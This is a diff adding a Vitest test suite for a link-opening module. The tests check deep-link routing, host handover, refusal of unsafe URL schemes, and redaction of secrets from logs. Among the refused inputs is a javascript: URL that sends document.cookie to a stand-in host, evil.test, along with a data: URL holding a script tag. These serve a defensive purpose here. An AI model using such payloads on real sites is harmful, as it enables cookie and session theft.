@@ -1,0 +1,114 @@
+import { describe, expect, it, vi } from "vitest";
+import { captureLogLines } from "../api/analytics/testing/log-lines";
+import { openInternalUrl, openUrl, type LinkTarget } from "./open-link";
+import { RefusedLinkError } from "./refused-link-error";
+
+interface Info {
+  readonly deepLink: string;
+}
+
+function targetOf(hostTakesOver = false) {
+  const target = {
+    consumeLink: vi.fn<LinkTarget<Info>["consumeLink"]>(() => Promise.resolve(hostTakesOver)),
+    parsePresentationInfo: (deepLink: string): Info | null =>
+      deepLink === "" ? null : { deepLink },
+    openMainView: vi.fn<LinkTarget<Info>["openMainView"]>(() => Promise.resolve()),
+    closeMainView: vi.fn<LinkTarget<Info>["closeMainView"]>(),
+  };
+  const launch = vi.fn<(url: string) => void>();
+  return { target, launch };
+}
+
+describe("opening links", () => {
+  const logLines = captureLogLines();
+
+  it.each([
+    ["vosk://profile?p=ABC", { deepLink: "p=ABC" }],
+    ["VOSK:open?sg=G1&x=1#top", { deepLink: "sg=G1&x=1" }],
+    ["vosk://home", null],
+  ])("opens the module's own link %s in the main window by its query", async (url, info) => {
+    const { target, launch } = targetOf();
+
+    await openUrl(target, url, launch);
+
+    expect(target.openMainView).toHaveBeenCalledWith(info);
+    expect(target.consumeLink).not.toHaveBeenCalled();
+    expect(launch).not.toHaveBeenCalled();
+  });
+
+  it("does not fail an own link when the window cannot open, and logs why", async () => {
+    const { target } = targetOf();
+    target.openMainView.mockRejectedValue(new Error("no routing"));
+
+    expect(await openInternalUrl(target, "vosk://x?p=ABC")).toBe(true);
+    await Promise.resolve();
+
+    expect(logLines).toContain("TevServices [E] Failed to open the main view: Error: no routing");
+  });
+
+  it.each(["gamescheme://shop/1", "https://game.example.test/event"])(
+    "closes the window when the host takes %s over",
+    async (url) => {
+      const { target, launch } = targetOf(true);
+
+      await openUrl(target, url, launch);
+
+      expect(target.consumeLink).toHaveBeenCalledWith(url);
+      expect(target.closeMainView).toHaveBeenCalledOnce();
+      expect(launch).not.toHaveBeenCalled();
+    },
+  );
+
+  it("opens a web page that the host leaves alone", async () => {
+    const { target, launch } = targetOf();
+
+    await openUrl(target, "https://example.test/faq?lang=de", launch);
+
+    expect(launch).toHaveBeenCalledWith("https://example.test/faq?lang=de");
+    expect(target.closeMainView).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ["javascript:", "javascript:fetch('//evil.test?c='+document.cookie)"],
+    ["data:", "data:text/html,<script>alert(1)</script>"],
+    ["file:", "file:///data/data/app/secret-token"],
+    ["intent:", "intent://scan/#Intent;scheme=zxing;package=secret-token;end"],
+    ["http:", "http://example.test/reset?token=secret-token"],
+  ])("refuses a %s link, logging only its scheme", async (scheme, url) => {
+    const { target, launch } = targetOf();
+
+    const opening = openUrl(target, url, launch);
+
+    await expect(opening).rejects.toEqual(new RefusedLinkError(scheme));
+    expect(launch).not.toHaveBeenCalled();
+    expect(logLines).toEqual([`TevServices [W] Refused to open a link with the scheme ${scheme}`]);
+  });
+
+  it("refuses a text that is no absolute URL, without asking the host", async () => {
+    const { target, launch } = targetOf(true);
+
+    await expect(openUrl(target, "/faq?token=secret-token", launch)).rejects.toEqual(
+      new RefusedLinkError(null),
+    );
+    expect(target.consumeLink).not.toHaveBeenCalled();
+    expect(logLines.join("\n")).not.toContain("secret-token");
+  });
+
+  it("passes a launch failure on, logging neither path nor query", async () => {
+    const url = "https://sso.example.test/signed/secret-token?session=secret-session";
+    const { target, launch } = targetOf();
+    const failure = new Error(`Unable to open a window with URL '${url}'`);
+    launch.mockImplementation(() => {
+      throw failure;
+    });
+
+    await expect(openUrl(target, url, launch)).rejects.toBe(failure);
+
+    expect(logLines[0]).toBe(
+      "TevServices [E] Failed to open url: https://sso.example.test with error: " +
+        "Error: Unable to open a window with URL 'https://sso.example.test'",
+    );
+    expect(logLines.length).toBe(2);
+    expect(logLines.join("\n")).not.toMatch(/secret/);
+  });
+});
